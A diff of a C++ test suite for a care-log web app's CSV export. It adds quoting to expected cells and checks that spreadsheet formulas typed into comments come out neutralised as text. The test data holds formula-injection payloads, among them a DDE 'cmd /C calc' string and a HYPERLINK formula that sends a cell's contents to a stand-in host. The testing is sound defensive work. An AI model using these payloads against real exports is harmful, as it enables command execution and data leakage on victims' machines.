@@ -163,13 +163,13 @@ TEST_P(JournalEndToEnd, ShowsTheJournalPageAndCsvWithFilters) {
     EXPECT_EQ(byRh1.bytes.find("<td>JD1<br>"), std::string::npos);
 
     const Reply csv = server->Request(Get("/carelog.csv?for=2011&by=RH1"));
-    EXPECT_EQ(csv.bytes.rfind("\xEF\xBB\xBFtid,recorded_at,", 0), 0u) << csv.bytes;
-    EXPECT_NE(csv.bytes.find("\r\nf2,"), std::string::npos);
+    EXPECT_EQ(csv.bytes.rfind("\xEF\xBB\xBF\"tid\",\"recorded_at\",", 0), 0u) << csv.bytes;
+    EXPECT_NE(csv.bytes.find("\r\n\"f2\","), std::string::npos);
     EXPECT_NE(csv.bytes.find(",\"Gr\xC3\xBC\xC3\x9F"
                              "e, \"\"ok\"\"\","),
               std::string::npos);
-    EXPECT_EQ(csv.bytes.find("\r\nf1,"), std::string::npos);
-    EXPECT_EQ(csv.bytes.find("\r\nf3,"), std::string::npos);
+    EXPECT_EQ(csv.bytes.find("\r\n\"f1\","), std::string::npos);
+    EXPECT_EQ(csv.bytes.find("\r\n\"f3\","), std::string::npos);
 }
 
 // A spreadsheet program opening carelog.csv runs a cell that begins with = + - or @ (a tab
@@ -179,19 +179,21 @@ TEST_P(JournalEndToEnd, CsvCellsAFormulaCouldHideInShowAsText) {
     auto server = StartServer();
     const std::pair<const char*, const char*> cases[] = {
         // the comment as sent, its cell in the CSV
-        {"%3D1%2B2", "'=1+2,"},
+        {"%3D1%2B2", "\"'=1+2\","},
         {"%3DHYPERLINK(%22http://x/%3F%22%26A1)", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\","},
-        {"%3Dcmd|%27+/C+calc%27!A0", "'=cmd|' /C calc'!A0,"},
-        {"%2B1%2B1", "'+1+1,"},
-        {"-2%2B3", "'-2+3,"},
-        {"%40SUM(A1)", "'@SUM(A1),"},
-        {"%09%3D1", "'\t=1,"},
-        {"%0D%3D1", "\"'\r=1\","},
-        // plain numbers and texts stay as they are
+        {"%3Dcmd|%27+/C+calc%27!A0", "\"'=cmd|' /C calc'!A0\","},
+        {"%2B1%2B1", "\"'+1+1\","},
+        {"-2%2B3", "\"'-2+3\","},
+        {"%40SUM(A1)", "\"'@SUM(A1)\","},
+        {"%09%3D1", "\"'\t=1\","},
+        {"%0D%3D1", "\"\r'=1\","},
+        {"+%3D1", "\"' =1\","},
+        // programs that split at semicolons, quotes or not
+        {"x%3B%3D1%2B1%3By", "\"x;'=1+1;y\","},
+        // plain numbers stay numbers, texts are quoted as they are
         {"-12.5", ",-12.5,"},
         {"%2B3", ",+3,"},
-        {"a%3Db", ",a=b,"},
-        {"+%3D1", ", =1,"},
+        {"a%3Db", ",\"a=b\","},
     };
     int n = 0;
     for (const auto& [comment, cell] : cases) {
@@ -201,16 +203,44 @@ TEST_P(JournalEndToEnd, CsvCellsAFormulaCouldHideInShowAsText) {
                          kRecorded))
             << comment;
         const Reply csv = server->Request(Get("/carelog.csv"));
-        const size_t row = csv.bytes.find("\r\n" + tid + ",");
+        const size_t row = csv.bytes.find("\r\n\"" + tid + "\",");
         ASSERT_NE(row, std::string::npos) << csv.bytes;
-        const std::string line = csv.bytes.substr(row, csv.bytes.find("\r\nx", row + 2) - row);
+        const std::string line = csv.bytes.substr(row, csv.bytes.find("\r\n\"x", row + 2) - row);
         EXPECT_NE(line.find(cell), std::string::npos) << comment << " in " << line;
     }
     // The codes are the nurse's own typing too.
     ASSERT_TRUE(Says(server->Request(Get("/tx.asp?tid=codes&By=%3D1&For=%40A1")), kRecorded));
     const Reply csv = server->Request(Get("/carelog.csv?by=%3D1"));
-    EXPECT_NE(csv.bytes.find("\r\ncodes,"), std::string::npos) << csv.bytes;
-    EXPECT_NE(csv.bytes.find(",'=1,'@A1,"), std::string::npos) << csv.bytes;
+    EXPECT_NE(csv.bytes.find("\r\n\"codes\","), std::string::npos) << csv.bytes;
+    EXPECT_NE(csv.bytes.find(",\"'=1\",\"'@A1\","), std::string::npos) << csv.bytes;
+}
+
+// An export of more entries than one batch reads, from either store: every entry once,
+// newest first.
+TEST_P(JournalEndToEnd, ExportsAJournalOfManyBatchesWholeNewestFirst) {
+    constexpr int kEntries = 4500;
+    auto server = StartServer();
+    ASSERT_TRUE(Says(server->Request(Transaction("first")), kRecorded));
+    const bool shared = GetParam() == Kind::kPostgres;
+    const std::string numbers =
+        shared ? "SELECT generate_series(1, " + std::to_string(kEntries) + ") AS i"
+               : "WITH RECURSIVE s(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM s WHERE i < " +
+                     std::to_string(kEntries) + ") SELECT i FROM s";
+    store_->FirstColumn(
+        "INSERT INTO transactions (tid, recorded_at, remote_address, time, by_codes, for_codes, "
+        "svc_codes, cmt, ozl, ozf, vis, nm, trm, tlcm, report, signed_by, workstation, "
+        "corrects, reason, void) SELECT 'm' || i, '2026-12-01 10:00:00', '127.0.0.1', '', "
+        "'JD1', '2011', 'Comment', 'c', '', '', '', '', '', '', 'r', '', '', '', '', '' FROM (" +
+        numbers + ") AS n" + (shared ? " RETURNING tid" : ""));
+    const Reply csv = server->Request(Get("/carelog.csv"));
+    ASSERT_TRUE(csv.closedByServer);
+    size_t at = csv.bytes.find("\r\n") + 2;
+    for (int i = kEntries; i >= 1; --i) {
+        const std::string start = "\"m" + std::to_string(i) + "\",";
+        ASSERT_EQ(csv.bytes.compare(at, start.size(), start), 0) << "entry " << i;
+        at = csv.bytes.find("\r\n", at) + 2;
+    }
+    EXPECT_EQ(csv.bytes.compare(at, 8, "\"first\","), 0);
 }
 
 // The pages are Windows-1252, so a browser sends a letter that code page lacks as a decimal
@@ -228,12 +258,13 @@ TEST_P(JournalEndToEnd, LettersTheBrowserSentAsReferencesShowAsLetters) {
               std::string::npos)
         << page.bytes;
     const Reply csv = server->Request(Get("/carelog.csv"));
-    EXPECT_NE(csv.bytes.find(",Comment,\xC5\x81\xC3\xB3"
-                             "d\xC5\xBA \xE4\xB8\xAD & &#65;,"),
+    EXPECT_NE(csv.bytes.find(",\"Comment\",\"\xC5\x81\xC3\xB3"
+                             "d\xC5\xBA \xE4\xB8\xAD & &#65;\","),
               std::string::npos)
         << csv.bytes;
     // The time as the report and the journal page give it, not as the form wrote it.
-    EXPECT_NE(csv.bytes.find(",127.0.0.1,2026/12/18 20:29,JD1,"), std::string::npos) << csv.bytes;
+    EXPECT_NE(csv.bytes.find(",\"127.0.0.1\",\"2026/12/18 20:29\",\"JD1\","), std::string::npos)
+        << csv.bytes;
 }
 
 TEST_P(JournalEndToEnd, AnswersBadInputNotRecordedAndRecordsNothing) {
